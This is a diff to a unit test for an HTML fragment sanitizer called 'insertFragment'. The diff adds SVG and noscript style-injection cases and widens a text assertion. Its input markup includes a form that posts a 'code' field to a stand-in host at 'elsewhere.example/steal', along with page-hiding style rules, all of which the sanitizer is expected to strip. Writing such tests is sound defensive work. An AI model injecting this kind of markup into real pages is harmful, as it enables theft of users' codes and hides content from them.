@@ -31,12 +31,14 @@ describe("insertFragment", () => {
     insertFragment(
       region,
       `<style>#app { display: none }</style>
+       <svg><style>circle { fill: red }</style><circle r="1"></circle></svg>
+       <noscript><style>body { visibility: hidden }</style></noscript>
        <form action="https://elsewhere.example/steal" method="post"><input name="code"><button>Send</button></form>
        <span class="katex" style="vertical-align: -0.25em">x</span>`,
       "replace",
     );
     expect(region.querySelector("style")).toBeNull();
-    expect(region.textContent).not.toContain("display");
+    expect(region.textContent).not.toMatch(/display|fill|visibility/);
     expect(region.querySelector("form")).toBeNull();
     expect(region.querySelector<HTMLElement>(".katex")!.getAttribute("style")).toBe("vertical-align: -0.25em");
   });
